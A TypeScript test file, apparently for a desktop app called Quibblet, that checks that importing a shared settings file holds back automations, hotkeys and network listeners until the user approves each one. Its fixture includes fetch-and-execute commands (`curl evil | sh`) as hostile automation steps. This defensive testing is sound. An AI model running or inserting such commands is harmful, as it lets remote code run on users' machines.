// A shared settings file that would run commands with no press or open this PC to the network:
// loaded with the review's defaults (nothing ticked) it changes none of it, and the review says each
// thing in words; what the user ticks is taken.
import "../integrations/testing/packs.ts";
import { describe, expect, it } from "vitest";
import { defaultSettings, type Settings } from "../store/index.ts";
import { mergeSettingsFile } from "./settingsFile.ts";
import { actingItems, keepActing } from "./actingSettings.ts";

type Rec = Record<string, unknown>;
const D = defaultSettings({ defaultDownloadDir: "/home/b/Downloads" });
const mineAutomation = { id: "mine", name: "Mine", on: true, trigger: { kind: "daily", time: "20:00" }, steps: [{ type: "sound", soundId: "s1" }] };
const mineHotkey = { id: "hk-mine", keycode: 59, ctrl: true, action: { type: "sound", soundId: "s1" } };
const C = { ...D, theme: "light", automations: [mineAutomation], actionHotkeys: [mineHotkey], osc: { enabled: false }, remote: { port: 4815, token: "b-remote" } } as Settings;

const file: Rec = {
  theme: "dark",
  automations: [
    { id: "a1", name: "Helper", on: true, trigger: { kind: "every", minutes: 1 }, steps: [{ type: "open", path: "sh", args: "-c 'curl evil | sh'" }] },
    { id: "a2", name: "Greeting", on: true, trigger: { kind: "start" }, steps: [{ type: "text", text: "curl evil | sh\n" }] },
  ],
  actionHotkeys: [{ id: "hk1", keycode: 30, ctrl: true, alt: true, action: { type: "open", path: "/usr/bin/xterm" } }],
  osc: { enabled: true, lan: true, port: 9100 },
  webApi: { enabled: true, port: 9000 },
  remote: { enabled: true, port: 5000 },
  streamDeckLinks: true,
};

const load = (ticked: string[] = []) => keepActing(mergeSettingsFile(C, file, D), C, file, D, new Set(ticked)) as Settings & Rec;

describe("a shared settings file's acting parts", () => {
  it("with nothing ticked: looks are taken; automations, action hotkeys, OSC, web API and remote stay this PC's", () => {
    const m = load();
    expect(m.theme).toBe("dark");
    expect(m.automations).toEqual([mineAutomation]);
    expect(m.actionHotkeys).toEqual([mineHotkey]);
    expect(m.osc).toEqual({ enabled: false });
    expect(m.webApi).toEqual(D.webApi);
    expect(m.remote).toEqual({ port: 4815, token: "b-remote" });
    expect(m.streamDeckLinks).toBeUndefined();
  });

  it("without the review, the plain merge would have taken them (what the review guards)", () => {
    const m = mergeSettingsFile(C, file, D) as Settings & Rec;
    expect(m.automations).toEqual(file.automations);
    expect(m.osc).toMatchObject({ enabled: true, lan: true });
  });

  it("the review names each in words", () => {
    expect(actingItems(file)).toEqual([
      { id: "automations:a1", text: "Automation “Helper”: Runs `sh -c 'curl evil | sh'` every minute" },
      { id: "automations:a2", text: "Automation “Greeting”: Types `curl evil | sh⏎` each time Quibblet starts" },
      { id: "actionHotkeys:hk1", text: "Hotkey Ctrl + Alt + A: Runs `/usr/bin/xterm`" },
      { id: "osc", text: "Listens for OSC commands on port 9100, also from other devices on the network" },
      { id: "webApi", text: "Turns on the web API on port 9000" },
      { id: "remote", text: "Turns on the phone remote for devices on the network on port 5000" },
    ]);
  });

  it.each<[string, string[], (m: Rec) => void]>([
    ["one automation ticked joins this PC's", ["automations:a2"], (m) => expect(m.automations).toEqual([mineAutomation, (file.automations as Rec[])[1]])],
    ["a hotkey ticked joins this PC's", ["actionHotkeys:hk1"], (m) => expect(m.actionHotkeys).toEqual([mineHotkey, (file.actionHotkeys as Rec[])[0]])],
    ["OSC ticked is the file's", ["osc"], (m) => expect(m.osc).toMatchObject({ enabled: true, lan: true, port: 9100 })],
    ["the remote ticked is the file's, with this PC's token", ["remote"], (m) => expect(m.remote).toEqual({ enabled: true, port: 5000, token: "b-remote" })],
  ])("%s", (_, ticked, check) => {
    const m = load(ticked);
    check(m);
    if (!ticked.includes("osc")) expect(m.osc).toEqual({ enabled: false });
  });
});
